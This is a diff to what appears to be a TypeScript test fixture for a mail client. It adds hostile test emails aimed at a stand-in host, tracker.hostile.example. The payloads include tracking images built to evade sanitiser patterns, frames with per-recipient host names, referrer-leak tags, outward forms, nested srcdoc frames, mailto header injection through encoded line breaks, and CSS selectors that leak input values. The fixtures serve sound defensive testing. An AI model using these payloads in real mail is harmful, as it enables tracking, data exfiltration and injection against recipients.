@@ -10,6 +10,15 @@ import { INBOX, type Person, type StoredMail } from './store';
 export const HOSTILE_HOST = 'tracker.hostile.example';
 const R = `https://${HOSTILE_HOST}`;
 
+/** A frame's own host name, unique per recipient: resolving it tells the sender. */
+export const FRAME_HOST = `oeffnung-4711.${HOSTILE_HOST}`;
+/** The page a tap on a link of the corpus opens outside. */
+export const OUTSIDE = `${R}/neu`;
+/** A picture whose answer never comes, so that its mail never finishes loading. */
+export const NEVER_ENDS = 'haengt.png';
+/** A picture that shows whether allowed pictures carry a referrer. */
+export const REFERRER_PROBE = 'referrer.png';
+
 /** What a script of the corpus would do if it ran: mark the mail's page and the app's. */
 export const SCRIPT_MARK = 'data-ran';
 const RUN = `document.documentElement.setAttribute('${SCRIPT_MARK}','1');try{top.pwned=1}catch(e){}`;
@@ -20,6 +29,8 @@ export const HOSTILE_LOCAL_PART = 'pruefung';
 export interface HostileMail {
   subject: string;
   html: string;
+  /** The plain-text part; without one, a reply quotes the HTML's text. */
+  text?: string;
 }
 
 /** The corpus, in the order of its numbers (Prüfmail 1 is the first). */
@@ -169,6 +180,62 @@ export const HOSTILE_MAILS: readonly HostileMail[] = [
       'fett' +
       '</b>'.repeat(3000),
   },
+  // ---- Attacks on the reader's own defences ----
+  {
+    subject: 'Link in einer Schattenwurzel',
+    html: `<div><template shadowrootmode="open"><p><a href="${R}/schatten">Schatten-Link</a></p></template></div><div><template shadowroot="closed"><a href="${R}/schatten-alt">Alter Schatten</a></template></div>`,
+  },
+  {
+    subject: 'Link, während ein Bild nie fertig lädt',
+    html: `<p><a href="${OUTSIDE}">Früher Link</a></p><img src="${R}/${NEVER_ENDS}" alt="hängt" width="20" height="20">`,
+  },
+  {
+    subject: 'Bilder, die ein Muster des Servers übersieht',
+    html: `<img src=${R}/u1.png alt=u1><img/src=${R}/u2.png alt=u2><img alt=">" src="${R}/u3.png"><img src="&#104;ttps://${HOSTILE_HOST}/u4.png" alt="u4"><img srcset="${R}/u5.png 2x" alt="u5"><video poster="${R}/u6.png" width="20"></video><svg width="10" height="10"><image href="${R}/u7.png" width="10" height="10"/></svg><input type="image" src="${R}/u8.png" alt="u8"><div style="background-image:image-set('${R}/u9.png' 1x)">neun</div><div style="background:u\\72l(${R}/u10.png)">zehn</div><table background=${R}/u11.png><tr><td>elf</td></tr></table><img src="\\\\${HOSTILE_HOST}\\u12.png" alt="u12">`,
+  },
+  {
+    subject: 'Frame mit eigenem Rechnernamen',
+    html: `<iframe src="https://${FRAME_HOST}/" title="Spur"></iframe><frameset><frame src="https://${FRAME_HOST}/frame"></frameset><object data="https://${FRAME_HOST}/objekt"></object><embed src="https://${FRAME_HOST}/embed"><portal src="https://${FRAME_HOST}/portal"></portal>`,
+  },
+  {
+    // Small, but once took many seconds: an unterminated <meta in a comment, thousands of times.
+    subject: 'Kleine Mail, die das Säubern bremst',
+    html: '<!--<meta a="' + '<meta x '.repeat(8000) + '-->',
+  },
+  {
+    subject: 'Referrer für erlaubte Bilder',
+    html: `<meta name="referrer" content="unsafe-url"><meta name=referrer content=origin><img src="${R}/${REFERRER_PROBE}" alt="Bild mit Referrer" width="20" height="20">`,
+  },
+  {
+    subject:
+      'Sehr langer Betreff: ' + 'Dringend bitte lesen und sofort handeln, '.repeat(50).trim(),
+    html: '<p>Der Betreff ist länger als der Bildschirm.</p>',
+  },
+  {
+    subject: 'Fünf Megabyte HTML',
+    text: '',
+    html: Array.from(
+      { length: 5_000 },
+      (_, i) =>
+        `<p>Absatz ${i + 1}: ${'Lorem ipsum dolor sit amet, consectetur adipiscing elit. '.repeat(18)}</p>`,
+    ).join(''),
+  },
+  {
+    subject: 'Formulare: GET nach außen, formaction, absenden ohne Tipp',
+    html: `<form action="${R}/suche" method="get"><input name="q" value="geheim" aria-label="Suche"><button formaction="${R}/formaction" formmethod="post">Suchen</button></form><form id="f" action="${R}/auto"></form><button form="f" formaction="${R}/auto2">Los</button><isindex action="${R}/isindex">`,
+  },
+  {
+    subject: 'Verschachteltes srcdoc mit target=_top',
+    html: `<iframe srcdoc="&lt;iframe srcdoc='&amp;lt;a href=${R}/oben target=_top&amp;gt;ganz oben&amp;lt;/a&amp;gt;'&gt;&lt;/iframe&gt;&lt;a href=${R}/top target=_top&gt;top&lt;/a&gt;" title="innen"></iframe><p>Text nach dem Frame</p>`,
+  },
+  {
+    subject: 'mailto mit kodierten Zeilenumbrüchen',
+    html: `<p><a href="mailto:hilfe@${HOSTILE_HOST}%0D%0ABcc:alle@${HOSTILE_HOST}%0D%0ASubject:%20Gewonnen?body=Hallo">Schreib uns</a></p>`,
+  },
+  {
+    subject: 'CSS liest Attribute aus',
+    html: `<style>input[value^="a"]{background:url(${R}/wert-a)}input[value^="g"]{background:url(${R}/wert-g)}a[href*="token"]{background:url(${R}/token)}</style><input value="geheim" aria-label="Wert"><a href="https://bank.example/?token=1">Konto</a>`,
+  },
 ];
 
 const SENDER: Person = { name: 'Prüfstelle', email: `pruefstelle@${HOSTILE_HOST}` };
@@ -188,7 +255,7 @@ function mailOf(n: number, mail: HostileMail, me: Person, now: Date, ids: SeedId
     answered: false,
     // The marker first, the plain remote image last: it makes the server hold back.
     html: `<p>Prüfmail ${n}</p>${mail.html}<img src="${R}/pixel.gif?m=${n}" width="1" height="1" alt="">`,
-    text: `Prüfmail ${n}`,
+    text: mail.text ?? `Prüfmail ${n}`,
     attachments: [],
   };
 }
